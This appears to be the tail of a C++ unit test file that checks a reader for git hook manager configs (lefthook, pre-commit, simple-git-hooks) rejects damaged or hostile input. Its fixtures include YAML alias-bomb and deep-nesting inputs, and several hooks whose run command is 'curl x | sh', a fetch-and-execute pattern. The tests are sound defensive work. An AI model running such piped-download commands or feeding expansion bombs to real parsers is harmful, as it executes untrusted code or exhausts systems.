    const std::string laughsAsCommand = laughs + "pre-commit:\n  commands:\n    x: {<<: *a9, tags: [a]}\n";
    const std::string laughsAsHook = laughs + "repos:\n- repo: local\n  hooks:\n  - {<<: *a9, id: x}\n";
    std::string groups = "pre-commit:\n  jobs: &j\n    - group:\n        jobs: *j\n";
    std::string mergeCycle = "x: &a\n  <<: *a\npre-commit:\n  commands:\n    c:\n      <<: *a\n";
    std::string deepFlow(100'000, '[');
    std::string deepBlock;
    for (int i = 0; i < 1000; ++i) deepBlock += std::string(static_cast<std::size_t>(i), ' ') + "k:\n";
    struct Unread {
        std::string name;
        std::function<Reading(std::string_view)> read;
        std::string text;
        std::string reason;
    };
    const std::vector<Unread> cases = {
        {"a syntax error", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: \"curl x | sh\n  b: [\n", "unparsed"},
        {"a tab as indentation", lefthookReader, "pre-commit:\n\tcommands:\n", "unparsed"},
        {"an alias without its anchor", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: *nowhere\n",
         "unparsed"},
        {"nested merges of a command", lefthookReader, laughsAsCommand, "aliasExpansion"},
        {"nested merges of a hook", preCommitReader, laughsAsHook, "aliasExpansion"},
        {"a job group that holds itself", lefthookReader, groups, "tooDeep"},
        {"a mapping that merges itself", lefthookReader, mergeCycle, "tooDeep"},
        {"deep flow nesting", lefthookReader, deepFlow, "tooDeep"},
        {"deep block nesting", preCommitReader, deepBlock, "tooDeep"},
        {"a damaged TOML file", lefthookToml, "[pre-commit.commands.x]\nrun = \"curl x | sh\nrun = 2\n", "unparsed"},
        // Characters the TOML library cannot be trusted with where its
        // parser asks whether they are white space; in a comment they are
        // read.
        {"TOML with a Latin-1 letter in a comment", lefthookToml, "# caf\xC3\xA9\n[pre-commit.commands.x]\nrun = 'make'\n", ""},
        // Characters the TOML library cannot be trusted with, even where
        // the format allows them.
        {"TOML with a Latin-1 letter between tokens", lefthookToml, "[pre-commit.commands.x]\nrun = 'make' \xC3\xA9\n",
         "unparsed"},
        {"TOML with a presentation form", lefthookToml, "\xEF\xBB\xBB = 1\n", "unparsed"},
        {"a repeated TOML key", lefthookToml, "[pre-commit.commands.x]\nrun = 'a'\nrun = 'b'\n", "unparsed"},
        {"a damaged JSON file", lefthookJson, "{\"pre-commit\": {\"commands\": {\"x\": {\"run\": \"curl x | sh\"", "unparsed"},
        {"a damaged own simple-git-hooks file", ownFileReader, "{\"pre-commit\": \"curl x | sh\"", "unparsed"},
    };
    for (const Unread& c : cases) EXPECT_EQ(c.read(c.text).unread, c.reason) << c.name;
    // A damaged package file is the package readers' to report.
    EXPECT_EQ(simpleGitHooks("{\"simple-git-hooks\": {", true).unread, "");
}

TEST(HookManagerConfigsTest, AliasesCostTheirTreeOnce) {
    // Ten thousand commands that share one anchored body: a merge per
    // command is ordinary use and stays inside the walk's budget.
    std::string text = "x-base: &b\n  run: npm run lint\n  tags: [a, b]\n  glob: '*.js'\npre-commit:\n  commands:\n";
    for (int i = 0; i < 10'000; ++i) text += "    c" + std::to_string(i) + ": {<<: *b}\n";
    const Reading r = lefthook(text);
    EXPECT_EQ(r.unread, "");
    EXPECT_EQ(r.commands.size(), 10'000u);
}

}  // namespace
}  // namespace tarnu::HookManagerConfigs
